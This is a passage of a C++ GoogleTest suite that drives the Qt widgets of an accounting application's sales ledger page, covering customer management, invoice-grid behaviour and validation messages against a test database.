/*
 * Exercises the sales ledger page through its widgets against a book built for the test, then
 * checks what the widgets show, which messages and questions the user gets and what the database
 * holds afterwards. A call that opens a modal dialog does not return until the dialog is done, so
 * a test first registers a handler for the dialog and queues its answers, and only then calls the
 * page. Refusals are proved by comparing a dump of the database taken before the action with one
 * taken after it. One fixture gives a page over two customers, a second builds on it with a bank
 * account and a visible page, and a third signs a user in through a main window.
 */
#include "installation/database_opener.h"
#include "net/exchange_rate_service.h"
#include "net/rate_fetch_notice.h"
#include "ledger/document_activity_log.h"
#include "services/sales/invoice_journal.h"
#include "support/database_dump.h"
#include "support/dialog_driver.h"
#include "support/fake_https_client.h"
#include "support/ledger_tab_drivers.h"
#include "support/pdf_printer_provider.h"
#include "support/pdf_tools.h"
#include "support/sales_book.h"
#include "support/sales_dialogs_driver.h"
#include "support/scripted_login.h"
#include "support/scripted_user_interaction.h"
#include "support/shell_fixtures.h"
#include "support/statement_count.h"
#include "support/table_buttons.h"
#include "support/table_cells.h"
#include "support/trade_dialogs_driver.h"
#include "support/user_fixtures.h"
#include "support/line_grid_driver.h"
#include "widgets/prefixed_amount_input.h"
#include "widgets/action_buttons_delegate.h"
#include "widgets/fitted_line_edit.h"
#include "widgets/statement_dialog.h"
#include "windows/main_window.h"
#include "windows/sales_ledger/bulk_receipt_dialog.h"
#include "windows/trade_ledgers/party_dialog.h"
#include "windows/sales_ledger/invoice_dialog.h"
#include "windows/sales_ledger/invoice_list_model.h"
#include "windows/sales_ledger/receipt_dialogs.h"
#include "windows/trade_ledgers/archives_tab.h"
#include "windows/sales_ledger/credit_notes_tab.h"
#include "windows/sales_ledger/customers_tab.h"
#include "windows/sales_ledger/debtors_reports_tab.h"
#include "windows/trade_ledgers/deleted_items_tab.h"
#include "windows/sales_ledger/estimates_tab.h"
#include "windows/sales_ledger/invoices_tab.h"
#include "windows/sales_ledger/sales_ledger_page.h"

#include <QApplication>
#include <QCheckBox>
#include <QComboBox>
#include <QFile>
#include <QFileInfo>
#include <QHeaderView>
#include <QFormLayout>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QTabWidget>
#include <QTableView>
#include <QTableWidget>
#include <QTemporaryDir>
#include <QTest>
#include <QTextEdit>
#include <QTimer>


#include <gtest/gtest.h>

using Dialogs = testing_support::SalesDialogsDriver;
using testing_support::TradeDialogsDriver;
using testing_support::drive;
using testing_support::LineGridDriver;
using testing_support::TypedLine;
using testing_support::FakeHttpsClient;
using testing_support::SalesBook;
using testing_support::ScopedHttpsClient;
using testing_support::ScriptedUserInteraction;
using Kind = testing_support::ScriptedUserInteraction::Kind;
using Line = testing_support::SalesBook::InvoiceLine;

namespace {

// The ISO form is the one the tests use for stored dates and for the end of the rate request's
// address, unlike the dd/MM/yyyy that the date inputs show.
QString today_text() { return QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd")); }

using testing_support::click;
using testing_support::retype;

// The test framework builds a new fixture object for each test, so no book, script or page is
// carried from one test to the next. The members are constructed in the order of their declaration
// and destroyed in reverse, and the order below relies on that.
class SalesPageTest : public ::testing::Test {
protected:
    // Sets up one customer in dollars and one in pounds, the home currency, so a test can choose
    // between a converted and an unconverted document by the id it passes.
    SalesPageTest()
    {
        // Later tests expect dollar amounts as "$ 125.00" or "$1,200.00", so the symbol has to be
        // in the currency table before any amount is formatted.
        book.db().execute(QStringLiteral("UPDATE currencies SET symbol = '$' WHERE code = 'USD'"));
        usd = book.add_customer(QStringLiteral("US1"), QStringLiteral("Yankee Traders"), QStringLiteral("USD"));
        gbp = book.add_customer(QStringLiteral("UK1"), QStringLiteral("Albion Ltd"), QStringLiteral("GBP"));
        // The page comes after the customers because the first test counts two customer rows
        // without asking for a load: the page reads them while it is being built.
        page = std::make_unique<SalesLedgerPage>(book.shared(), nullptr);
    }

    // Gives tests the same database object the page works on, so a direct statement and the page's
    // own reads see the same data.
    DatabaseService& db() { return book.db(); }

    // Has to be called before the action that opens the dialog, since that action blocks until the
    // dialog closes. The parameter hides the imported function drive() inside this body, so the
    // page accessors of that name cannot be used here.
    template <typename Dialog>
    void when_dialog_opens(std::function<void(Dialog&)> drive)
    {
        dialogs.when_dialog_opens<Dialog>(std::move(drive));
    }

    // Fills an invoice dialog: a customer, the invoice date and its lines.
    static void fill(InvoiceDialog& dialog, qint64 customer_id, const QString& date, const QVector<TypedLine>& lines)
    {
        // The id is wrapped as a QVariant because findData compares variants. A customer the combo
        // does not list gives index -1, which leaves the combo without a selection instead of
        // failing here.
        QComboBox* combo = Dialogs::customer_combo(dialog);
        combo->setCurrentIndex(combo->findData(QVariant(customer_id)));
        // Dates are typed as bare digits, "01032025" for 1 March 2025. Typing the date also moves
        // the due date, here to 31 March, so a test that wants another due date must type it after
        // calling this.
        retype(Dialogs::invoice_date_input(dialog), date);
        LineGridDriver::type_lines(dialog, lines);
    }

    // Declared first and so destroyed last: the page shares its database.
    SalesBook book;
    // Built without an answer function; a test that needs a rate from the service installs a
    // client of its own. It stands before the scoped client because that one is initialised from
    // it.
    std::shared_ptr<FakeHttpsClient> rates = std::make_shared<FakeHttpsClient>();
    // Puts the fake client in place before the constructor's body runs, so the page is built with
    // it already installed.
    ScopedHttpsClient scoped_client{rates};
    // Records the messages and questions and gives the queued answers. A test that goes through
    // several rounds clears it between them, so that a count or a first() refers to the current
    // round.
    ScriptedUserInteraction ui;
    testing_support::ModalDialogDrivers dialogs;
    qint64 usd = 0;
    qint64 gbp = 0;
    // Declared last so that it goes first, while the book, the client and the script it may use
    // still exist.
    std::unique_ptr<SalesLedgerPage> page;
};

// ---- The page --------------------------------------------------------------------------------

TEST_F(SalesPageTest, ThePageHasItsToolbarAndSevenTabsAndLoadsOnlyTheCustomers)
{
    // The order matters beyond the look: other tests switch tabs by number, with 0 for Customers,
    // 1 for Invoices, 2 for Estimates and 4 for Archives.
    QStringList tabs;
    for (int i = 0; i < drive(*page).tabs()->count(); ++i)
        tabs << drive(*page).tabs()->tabText(i);
    EXPECT_EQ(tabs, QStringList({"Customers", "Invoices", "Estimates", "Credit Notes", "Archives", "Deleted Items",
                                 "Reports"}));
    EXPECT_EQ(drive(*page).import_btn()->text(), QStringLiteral("📥 Import CSV"));
    EXPECT_EQ(drive(*page).export_btn()->toolTip(), QStringLiteral("Export data to CSV"));
    EXPECT_EQ(drive(*page).export_pdf_btn()->text(), QStringLiteral("📄 Export PDF"));
    EXPECT_EQ(drive(*page).sample_btn()->toolTip(), QStringLiteral("Download sample CSV template"));
    EXPECT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 2);
    // "US1" was inserted first, so finding "UK1" in the top row shows that the list is ordered and
    // does not follow insertion.
    EXPECT_EQ(testing_support::cell_text(drive(page->customers_tab()).table(), 0, 0), QStringLiteral("UK1"));
    EXPECT_EQ(drive(page->archives_tab()).archives_table()->columnCount(), 7);
    EXPECT_EQ(drive(page->deleted_items_tab()).deleted_table()->horizontalHeaderItem(5)->text(),
              QStringLiteral("Deleted Date"));
    QStringList reports;
    for (int i = 0; i < drive(page->reports_tab()).reports_sub_tabs()->count(); ++i)
        reports << drive(page->reports_tab()).reports_sub_tabs()->tabText(i);
    EXPECT_EQ(reports, QStringList({"Aging Debtors", "Historic Debtors"}));
    EXPECT_EQ(drive(page->reports_tab()).historic_date_input()->text(),
              QDate::currentDate().toString(QStringLiteral("dd/MM/yyyy")));
    // The page is not shown in this test, so isVisible() would be false for any child. isHidden()
    // tells whether the widget itself was hidden.
    EXPECT_TRUE(drive(page->invoices_tab()).filter_options_widget()->isHidden());
    EXPECT_TRUE(drive(page->invoices_tab()).bulk_action_combo()->isHidden());
    // The bulk actions are chosen by their position in later tests: 1 deletes, 2 records a receipt
    // and 3 marks as sent. Inserting an entry before one of them would make those tests run
    // another action.
    EXPECT_EQ(drive(page->invoices_tab()).bulk_action_combo()->itemData(3).toString(), QStringLiteral("mark_sent"));
    EXPECT_EQ(drive(page->invoices_tab()).invoice_total_value()->text(), QStringLiteral("£0.00"));
    EXPECT_FALSE(drive(page->invoices_tab()).invoice_total_operator()->isEnabled());
    // The total filter's operator and value follow this box: they are disabled until it is ticked.
    drive(page->invoices_tab()).invoice_total_checkbox()->setChecked(true);
    EXPECT_TRUE(drive(page->invoices_tab()).invoice_total_operator()->isEnabled());
    EXPECT_TRUE(drive(page->invoices_tab()).invoice_total_value()->isEnabled());
}

// "S/No" is never cut to "S/Nc": in each list the column follows its title and its numbers.
TEST_F(SalesPageTest, TheSerialNumberColumnsShowTheirTitleWhole)
{
    // The three lists are loaded explicitly, since the column widths under test are those the page
    // leaves after a load.
    page->load_invoices();
    page->load_estimates();
    page->load_credit_notes();
    // Column widths are final only after the layout has run, which takes a shown page and a turn
    // of the event loop. Measuring earlier would read provisional sizes.
    page->resize(1200, 800);
    page->show();
    QCoreApplication::processEvents();
    testing_support::expect_serial_column_whole(drive(page->invoices_tab()).invoices_table(),
                                                InvoiceListModel::SerialNo);
    testing_support::expect_serial_column_whole(drive(page->estimates_tab()).estimates_table(), 0);
    testing_support::expect_serial_column_whole(drive(page->credit_notes_tab()).credit_notes_table(), 1);
}

// At its smallest the invoice dialog scrolls its grid sideways rather than cut a cell: the
// account ("1000 - Sales - Services", not "ales - Services") and a seven-digit line total show
// whole, and only the description gives up width, never below its title.
TEST_F(SalesPageTest, TheInvoiceGridShowsAccountsAndTotalsWhole)
{
    // The dialog is built directly and later shown without exec(), so control stays here and no
    // handler is needed. The nullopt stands where an existing invoice would be passed, which makes
    // this a new one.
    InvoiceDialog dialog(db(), nullptr, std::nullopt, QStringLiteral("admin"));
    LineGridDriver(dialog).nominal_code_combo(0)->setCurrentIndex(1);
    retype(LineGridDriver(dialog).unit_price_input(0), QStringLiteral("1234567.89"));
    dialog.show();
    // The smallest size the layout allows is the hard case: at this width the columns cannot all
    // fit, so the grid must choose between scrolling and cutting.
    dialog.resize(dialog.minimumSizeHint());
    QCoreApplication::processEvents();
    EXPECT_EQ(LineGridDriver(dialog).line_total_label(0)->text(), QStringLiteral("£1,234,567.89"));

    const QHeaderView* header = LineGridDriver::lines_table(dialog)->horizontalHeader();
    // The header's own size hint covers the title, so this is the lower limit for the one column
    // that is allowed to shrink.
    EXPECT_GE(header->sectionSize(InvoiceDialog::Description), header->sectionSizeHint(InvoiceDialog::Description));
    // Pairs a column with the widget in its first row, because the column's width and the widget's
    // width are checked separately below.
    const struct {
        int column;
        QWidget* cell;
    } cells[] = {{InvoiceDialog::NominalCode, LineGridDriver(dialog).nominal_code_combo(0)},
                 {InvoiceDialog::UnitPrice, LineGridDriver(dialog).unit_price_input(0)},
                 {InvoiceDialog::LineTotal, LineGridDriver(dialog).line_total_label(0)}};
    for (const auto& c : cells) {
        // A price field asks for the room of its text, not a line edit's usual width.
        const auto* field = qobject_cast<QLineEdit*>(c.cell);
        // The cast gives null for the combo and the label, which then answer with their size hint.
        // A line edit's hint does not depend on its text, so for the price the width is worked out
        // from the text it holds.
        const int needed = field ? line_edit_width_for(field, field->text()) : c.cell->sizeHint().width();
        // A wide enough column does not prove that the widget fills it, and a wide widget could
        // still be clipped by its column, hence the two checks against the same width.
        EXPECT_GE(LineGridDriver::lines_table(dialog)->columnWidth(c.column), needed) << c.column;
        EXPECT_GE(c.cell->width(), needed) << c.column;
    }
}

// The N/C box completes against the chart by code or name and takes no text that names no
// account: keys typed onto the prompt replace it rather than join it ("-- Select N/C --1000"),
// a key that would leave text no account contains is refused, and the typing, ended, picks the
// account it names when it names one.
TEST_F(SalesPageTest, TheNominalBoxCompletesAgainstTheChartAndRefusesWhatNamesNoAccount)
{
    // Each case gives the keys typed onto the prompt, the text left in the box afterwards and the
    // code that would be saved. An empty code means that the text names no account or more than
    // one.
    const struct {
        const char* keys;
        const char* shown;  // the box's text once the typing ended
        QString saved_code;
    } cases[] = {
        {"1000", "1000 - Sales", SalesBook::sales()},
        {"other", "1100 - Other Income", SalesBook::other_income()},
        {"SALES", "1000 - Sales", SalesBook::sales()},
        // Both accounts hold "1": the text stays, naming none.
        {"1", "1", QString()},
        // "z" names no account: refused, the prompt stays.
        {"zz", "-- Select N/C --", QString()},
        // A code and its separator name the code's account.
        {"1100 - ", "1100 - Other Income", SalesBook::other_income()},
        // What follows a refused key still counts.
        {"o9ther", "1100 - Other Income", SalesBook::other_income()},
    };
    // The cases spell this code out in their keys and texts. If the test book used another code
    // they would fail in a confusing way, so the test stops here instead.
    ASSERT_EQ(SalesBook::other_income(), QStringLiteral("1100"));
    InvoiceDialog dialog(db(), nullptr, std::nullopt, QStringLiteral("admin"));
    dialog.show();
    // Keyboard focus belongs to the active window. Without this the focus changes that end the
    // typing might not be delivered.
    QApplication::setActiveWindow(&dialog);
    const QString prompt = QStringLiteral("-- Select N/C --");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.keys);
        QComboBox* nominal = LineGridDriver(dialog).nominal_code_combo(0);
        // One dialog serves all the cases, so the box is put back on its prompt before the next
        // keys are typed.
        nominal->setCurrentIndex(0);
        QLineEdit* typed = nominal->lineEdit();
        nominal->setFocus();
        // Puts the cursor after the prompt without selecting it. A plain editor would append from
        // here and give "-- Select N/C --1000", which is what the check after the typing rules
        // out.
        typed->end(false);
        // Keys go in one at a time and are judged one at a time. With "o9ther" the "o" stays, "o9"
        // occurs in no account so the "9" is dropped, and the remaining keys complete "other",
        // which names account 1100.
        QTest::keyClicks(nominal, QString::fromLatin1(c.keys));
        // Two outcomes are allowed while the focus is still in the box: the prompt untouched, when
        // the keys were refused, or a text with no trace of the prompt.
        EXPECT_TRUE(typed->text() == prompt || !typed->text().contains(prompt)) << typed->text().toStdString();
        // The typing ends as the focus moves on.
        LineGridDriver(dialog).description_input(0)->setFocus();
        EXPECT_FALSE(nominal->hasFocus());
        EXPECT_EQ(nominal->currentText(), QString::fromLatin1(c.shown));
        // The grid's resolved code is checked apart from the text, because the two can differ:
        // after "1" the box shows "1" while the code is empty.
        EXPECT_EQ(LineGridDriver::lines_table(dialog)->resolved_nominal_code(0), c.saved_code);
    }
}

// The invoice keeps a grid of its own: the item list last as "From Item" with its own prompts,
// Tab moving through a line from left to right, the line amounts each to pennies and summed so,
// "Add Line" leaving the opening totals line, and Return on a focused "Delete" taking its line.
TEST_F(SalesPageTest, TheInvoiceGridKeepsItsOwnShape)
{
    // Shown without exec() further down, so the keys can be sent from here and the focus read
    // after each of them.
    InvoiceDialog dialog(db(), nullptr, std::nullopt, QStringLiteral("admin"));
    QStringList headers;
    for (int column = 0; column < LineGridDriver::lines_table(dialog)->columnCount(); ++column)
        headers << LineGridDriver::lines_table(dialog)->horizontalHeaderItem(column)->text();
    EXPECT_EQ(headers, QStringList({"N/C", "Description", "Qty", "Unit Price", "Total", "Actions", "From Item"}));
    EXPECT_EQ(LineGridDriver(dialog).item_combo(0)->itemText(0), QStringLiteral("-- Or Select Item --"));
    EXPECT_EQ(LineGridDriver(dialog).description_input(0)->placeholderText(), QStringLiteral("Type description..."));

    // Two clicks on top of the opening line make three rows, the number the Tab, rounding and
    // deletion steps below count on.
    click(LineGridDriver::add_line_btn(dialog));
    click(LineGridDriver::add_line_btn(dialog));
    // Adding empty lines does not touch the totals text. The longer opening form with "Subtotal"
    // gives way to a plain "Total: " once an amount is entered.
    EXPECT_EQ(LineGridDriver::total_label(dialog)->text(), QStringLiteral("Subtotal: £0.00 | Total: £0.00"));

    dialog.show();
    QApplication::setActiveWindow(&dialog);
    // The middle row is used so that Tab has rows on both sides into which it could wrongly jump.
    // The line total is missing from the chain because it is a label and takes no focus.
    const QVector<QWidget*> chain = {LineGridDriver(dialog).description_input(1), LineGridDriver(dialog).quantity_input(1), LineGridDriver(dialog).unit_price_input(1),
                                     LineGridDriver(dialog).delete_button(1), LineGridDriver(dialog).item_combo(1)};
    chain.first()->setFocus();
    QVector<QWidget*> reached = {chain.first()};
    // Collects whatever receives the focus, expected or not, until there are as many stops as in
    // the chain. A stop out of order therefore shows up in the comparison.
    while (reached.size() < chain.size()) {
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
        // The table itself takes a stop of its own between the cells.
        if (QApplication::focusWidget() != LineGridDriver::lines_table(dialog))
            reached.append(QApplication::focusWidget());
    }
    EXPECT_EQ(reached, chain);

    // 0.5 x 0.01 is 0.005, which rounds to 0.01 on each line. Three lines shown as 0.01 must total
    // 0.03, whereas adding the unrounded 0.005 three times gives 0.015 and could not be reconciled
    // with the lines on screen.
    for (int row = 0; row < 3; ++row) {
        retype(LineGridDriver(dialog).quantity_input(row), QStringLiteral("0.5"));
        retype(LineGridDriver(dialog).unit_price_input(row), QStringLiteral("0.01"));
    }
    EXPECT_EQ(LineGridDriver(dialog).line_total_label(0)->text(), QStringLiteral("£0.01"));
    EXPECT_EQ(LineGridDriver::total_label(dialog)->text(), QStringLiteral("Total: £0.03")) << "the sum of the lines shown";

    // In a dialog, Return can also press the default button. The row must go and the dialog must
    // still be open, which shows that the key reached "Delete" and nothing else.
    LineGridDriver(dialog).delete_button(2)->setFocus();
    QTest::keyClick(LineGridDriver(dialog).delete_button(2), Qt::Key_Return);
    EXPECT_EQ(LineGridDriver::lines_table(dialog)->rowCount(), 2);
    EXPECT_TRUE(dialog.isVisible());
}

TEST_F(SalesPageTest, ShowingTheCustomersTabReloadsThem)
{
    // The tab has to be left first: setting a tab widget to the index it already has emits no
    // change signal, so nothing would be reloaded.
    drive(*page).tabs()->setCurrentIndex(1);
    book.add_customer(QStringLiteral("AA1"), QStringLiteral("Aardvark"));
    drive(*page).tabs()->setCurrentIndex(0);
    ASSERT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 3);
    // The new customer sorts to the top, so reading row 0 proves that the table was read again and
    // not merely lengthened.
    EXPECT_EQ(testing_support::cell_text(drive(page->customers_tab()).table(), 0, 1), QStringLiteral("Aardvark"));

    // This time the tab stays where it is, so the fourth row can only come from refresh().
    book.add_customer(QStringLiteral("AA0"), QStringLiteral("Abacus"));
    page->refresh();
    EXPECT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 4);
}

// ---- Customers -------------------------------------------------------------------------------

TEST_F(SalesPageTest, SearchingFindsContactNamesAndAnEmptyResultDisablesTheExports)
{
    // Only the contact name contains "lope", neither the code nor the name does, so a match proves
    // that the contact is searched.
    db().execute(QStringLiteral("UPDATE customers SET contact_name = 'Maria Lopez', credit_limit = 1234.5 "
                                "WHERE code = 'US1'"));
    // The row was changed behind the page's back, so the list has to be read again before the
    // search.
    page->load_customers();

    // Part of the name in lower case is enough to find "Lopez".
    QTest::keyClicks(drive(page->customers_tab()).search_input(), QStringLiteral("lope"));
    ASSERT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 1);
    EXPECT_EQ(testing_support::cell_text(drive(page->customers_tab()).table(), 0, 0), QStringLiteral("US1"));
    // The customer trades in dollars, yet the credit limit is shown in pounds: limits are kept in
    // the home currency.
    EXPECT_EQ(testing_support::cell_text(drive(page->customers_tab()).table(), 0, 5), QStringLiteral("£1,234.50"));
    EXPECT_EQ(testing_support::cell_text(drive(page->customers_tab()).table(), 0, 6), QStringLiteral("USD"));

    // These keys join the ones already in the box, so the search text is now "lopezzz", which
    // matches nothing.
    QTest::keyClicks(drive(page->customers_tab()).search_input(), QStringLiteral("zzz"));
    EXPECT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 0);
    // From here to the end the Estimates tab is current. The export button comes back when the
    // customer search is cleared, without another change of tab.
    drive(*page).tabs()->setCurrentIndex(2);
    EXPECT_FALSE(drive(*page).export_btn()->isEnabled());
    EXPECT_FALSE(drive(*page).export_pdf_btn()->isEnabled());

    drive(page->customers_tab()).search_input()->clear();
    EXPECT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 2);
    EXPECT_TRUE(drive(*page).export_btn()->isEnabled());
}

// The row buttons are drawn, not widgets: each click acts on the customer of its own row.
TEST_F(SalesPageTest, EachCustomerRowButtonActsOnItsOwnCustomer)
{
    // Drawn buttons have a position only where the table has laid out its cells, so the page needs
    // a real size and must be shown before a click can be aimed.
    page->resize(1200, 800);
    page->show();
    QTableView* table = drive(page->customers_tab()).table();
    ASSERT_EQ(testing_support::cell_text(table, 1, 0), QStringLiteral("US1"));
    EXPECT_EQ(testing_support::cell_buttons(table, 1, 7), QStringList({"Statement", "Payment", "Edit", "Delete"}));

    // Filled by the handler and read after the click. Capturing it by reference works because the
    // dialog opens and closes inside the click call.
    QString statement;
    when_dialog_opens<StatementDialog>([&statement](StatementDialog& dialog) {
        statement = dialog.windowTitle();
        dialog.accept();
    });
    testing_support::click_cell_button(table, 1, 7, QStringLiteral("Statement"));
    EXPECT_TRUE(statement.contains(QStringLiteral("Yankee Traders"))) << statement.toStdString();
    // This fixture has no bank account, so the payment stops at a warning and no dialog has to be
    // handled.
    testing_support::click_cell_button(table, 0, 7, QStringLiteral("Payment"));
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("No Bank Accounts"))) << ui.transcript().toStdString();

    // The expectations inside a handler count for nothing if the dialog never opens. The flag
    // turns that case into a failure.
    bool edited = false;
    when_dialog_opens<PartyDialog>([&edited](PartyDialog& dialog) {
        edited = true;
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Edit Customer"));
        EXPECT_EQ(TradeDialogsDriver::code_input(dialog)->text(), QStringLiteral("US1"));
        dialog.reject();
    });
    testing_support::click_cell_button(table, 1, 7, QStringLiteral("Edit"));
    EXPECT_TRUE(edited);

    // "UK1" has no documents, so the deletion gets as far as its question. Once row 0 is gone,
    // "US1" moves up into it.
    ui.answer_yes();
    testing_support::click_cell_button(table, 0, 7, QStringLiteral("Delete"));
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Customer deleted!")));
    EXPECT_EQ(book.count(QStringLiteral("customers")), 1);
    ASSERT_EQ(table->model()->rowCount(), 1);
    EXPECT_EQ(testing_support::cell_text(table, 0, 0), QStringLiteral("US1"));
}

// Many thousand customers cost no more statements than two: none is run per row.
TEST_F(SalesPageTest, TheCustomerListLoadsWithTheSameStatementsWhateverItsLength)
{
    // Returns how many statements one load of the customers runs. It is called with two customers
    // and again with many, so the two loads can be compared.
    const auto statements = [&] { return testing_support::statements_run(db(), [&] { page->load_customers(); }); };
    const int two = statements();
    // Forty more rows make 42. A query per customer would add about forty statements to the second
    // count, while a fixed set of queries leaves it equal to the first.
    for (int i = 0; i < 40; ++i)
        book.add_customer(QStringLiteral("N%1").arg(i), QStringLiteral("New"), QStringLiteral("USD"));
    EXPECT_EQ(statements(), two);
    EXPECT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 42);
}

TEST_F(SalesPageTest, ANewCustomerIsStoredUpperCaseInTheHomeCurrencyAndADuplicateIsRefused)
{
    // Runs the whole add dialog with a code and a name. It registers its handler anew on each call
    // and captures its arguments by value, so the handler does not depend on the caller's strings.
    auto add = [&](const QString& code, const QString& name) {
        when_dialog_opens<PartyDialog>([code, name](PartyDialog& dialog) {
            EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Add Customer"));
            EXPECT_EQ(TradeDialogsDriver::currency_combo(dialog)->currentData().toString(), QStringLiteral("GBP"));
            // The input opens with its currency prefix and a zero, so the limit is replaced with
            // retype() and not typed behind what is already there.
            EXPECT_EQ(TradeDialogsDriver::credit_limit_input(dialog)->text(), QStringLiteral("£ 0.00"));
            QTest::keyClicks(TradeDialogsDriver::code_input(dialog), code);
            QTest::keyClicks(TradeDialogsDriver::name_input(dialog), name);
            retype(TradeDialogsDriver::credit_limit_input(dialog), QStringLiteral("2500"));
            dialog.accept();
        });
        page->customers_tab().show_add_customer_dialog();
    };

    add(QStringLiteral("new1"), QStringLiteral("Newco"));
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Customer added!")));
    // The code was typed as "new1" and is looked up in capitals: the conversion happens on saving,
    // not in this test.
    const Records stored = db().query(QStringLiteral("SELECT * FROM customers WHERE code = 'NEW1'"));
    ASSERT_EQ(stored.size(), 1);
    EXPECT_EQ(stored.first().value(QStringLiteral("currency")).toString(), QStringLiteral("GBP"));
    EXPECT_DOUBLE_EQ(stored.first().value(QStringLiteral("credit_limit")).toDouble(), 2500.0);
    EXPECT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 3);

    // Typed in capitals this time, the code meets the stored "NEW1" exactly. The second customer
    // must be refused and the first must keep its name.
    add(QStringLiteral("NEW1"), QStringLiteral("Copycat"));
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Error"), QStringLiteral("Failed to add customer:\n")))
        << ui.transcript().toStdString();
    EXPECT_EQ(db().query(QStringLiteral("SELECT name FROM customers WHERE code = 'NEW1'")).first().value("name"),
              QStringLiteral("Newco"));
}

TEST_F(SalesPageTest, EditingACustomerShowsCodeAndCurrencyReadOnly)
{
    // The edit dialog is given the customer's record, so it is read fresh from the table just
    // before.
    const Record customer = db().query(QStringLiteral("SELECT * FROM customers WHERE id = ?"), {usd}).first();
    when_dialog_opens<PartyDialog>([](PartyDialog& dialog) {
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Edit Customer"));
        // Code and currency are shown but fixed on an existing customer. The final checks confirm
        // that saving leaves the two as they were.
        EXPECT_TRUE(TradeDialogsDriver::code_input(dialog)->isReadOnly());
        EXPECT_FALSE(TradeDialogsDriver::currency_combo(dialog)->isEnabled());
        EXPECT_EQ(TradeDialogsDriver::currency_combo(dialog)->currentData().toString(), QStringLiteral("USD"));
        retype(TradeDialogsDriver::name_input(dialog), QStringLiteral("Yankee Traders Inc"));
        // The line break has to survive the trip through the text box into the table, since an
        // address is stored as one text with its breaks.
        TradeDialogsDriver::address_input(dialog)->setPlainText(QStringLiteral("1 Main St\nBoston"));
        dialog.accept();
    });

    page->customers_tab().edit_customer(customer);

    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Customer updated!")));
    const Record stored = db().query(QStringLiteral("SELECT * FROM customers WHERE id = ?"), {usd}).first();
    EXPECT_EQ(stored.value(QStringLiteral("name")).toString(), QStringLiteral("Yankee Traders Inc"));
    EXPECT_EQ(stored.value(QStringLiteral("address")).toString(), QStringLiteral("1 Main St\nBoston"));
    EXPECT_EQ(stored.value(QStringLiteral("code")).toString(), QStringLiteral("US1"));
    EXPECT_EQ(stored.value(QStringLiteral("currency")).toString(), QStringLiteral("USD"));
}

TEST_F(SalesPageTest, TheCustomerFormHasItsCreditLimitBeforeTheCurrency)
{
    // Set by the handler, so the test fails if the dialog never opens and the label check never
    // runs.
    bool ran = false;
    when_dialog_opens<PartyDialog>([&ran](PartyDialog& dialog) {
        ran = true;
        QStringList labels;
        auto* form = dialog.findChild<QFormLayout*>();
        // Reads the label of every form row in order. A row without a label has no item in this
        // role, so the loop relies on each field having been added with one.
        for (int row = 0; row < form->rowCount(); ++row)
            labels << qobject_cast<QLabel*>(form->itemAt(row, QFormLayout::LabelRole)->widget())->text();
        EXPECT_EQ(labels, QStringList({"Code:", "Name:", "Contact Name:", "Email:", "Phone:", "Address:",
                                       "Credit Limit:", "Currency:"}));
        dialog.reject();
    });
    page->customers_tab().show_add_customer_dialog();
    EXPECT_TRUE(ran);
}

TEST_F(SalesPageTest, DeletingACustomerIsRefusedWithDocumentsAndAskedOtherwise)
{
    // The invoice belongs to the dollar customer alone. The pound customer stays without documents
    // and serves the second half, where the deletion is asked about.
    book.add_invoice(QStringLiteral("INV-00001"), usd, QStringLiteral("2025-03-01"), {{SalesBook::sales(), 1, 10.0}});
    page->customers_tab().delete_customer(usd);
    EXPECT_EQ(ui.calls().size(), 1) << "refused before any question";
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Cannot Delete"),
                       QStringLiteral("Customer has invoices and cannot be deleted.")));

    ui.clear();
    // The default answer is No, and No leaves both customers in place, so a Return pressed by
    // habit deletes nothing.
    ui.answer_no();
    page->customers_tab().delete_customer(gbp);
    ASSERT_EQ(ui.calls_of(Kind::Question).size(), 1);
    EXPECT_EQ(ui.calls_of(Kind::Question).first().text,
              QStringLiteral("Are you sure you want to delete this customer?"));
    EXPECT_EQ(ui.calls_of(Kind::Question).first().default_answer, UserInteraction::Answer::No);
    EXPECT_EQ(book.count(QStringLiteral("customers")), 2);

    ui.clear();
    ui.answer_yes();
    page->customers_tab().delete_customer(gbp);
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Customer deleted!")));
    EXPECT_EQ(book.count(QStringLiteral("customers")), 1);
    EXPECT_EQ(drive(page->customers_tab()).table()->model()->rowCount(), 1);
}

// ---- The invoice dialog ----------------------------------------------------------------------

TEST_F(SalesPageTest, TheDialogRefusesBadInputWithTheExactTextsAndStaysOpen)
{
    // This matters for the last case only: the others are dated in 2025, after the closing date.
    book.close_year(QStringLiteral("2024-12-31"));
    // A case starts from a dialog that would save, spoils one thing in it and names the message
    // expected for it. The name only labels a failure.
    struct Case {
        const char* name;
        std::function<void(InvoiceDialog&)> prepare;
        QString title;
        QString message;
    };
    // The cases follow the order of the dialog's fields. "0104" lacks its year, and 28 February
    // 2025 is the day before the invoice date of 1 March that fill() types.
    const Case cases[] = {
        {"no customer", [](InvoiceDialog& d) { Dialogs::customer_combo(d)->setCurrentIndex(0); }, "Error",
         "Please select a customer"},
        {"no lines", [](InvoiceDialog& d) { LineGridDriver::lines_table(d)->setRowCount(0); }, "Error",
         "Invoice must have at least one line"},
        {"incomplete date", [](InvoiceDialog& d) { retype(Dialogs::due_date_input(d), "0104"); }, "Invalid Date",
         "Please enter valid dates in dd/mm/yyyy format."},
        {"due before date", [](InvoiceDialog& d) { retype(Dialogs::due_date_input(d), "28022025"); }, "Invalid Dates",
         "Due date cannot be before the invoice date.\n\nPlease enter a due date on or after the invoice date."},
